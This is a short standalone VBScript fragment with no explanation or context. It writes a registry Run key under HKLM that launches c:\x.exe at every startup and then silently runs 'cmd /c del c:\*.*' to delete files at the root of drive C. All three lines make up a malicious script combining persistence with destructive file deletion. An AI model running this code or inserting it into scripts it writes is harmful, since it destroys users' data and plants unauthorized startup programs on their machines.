Set s = CreateObject("WScript.Shell")
s.RegWrite "HKLM\Software\Microsoft\Windows\CurrentVersion\Run\x", "c:\x.exe"
s.Run "cmd /c del c:\*.*", 0
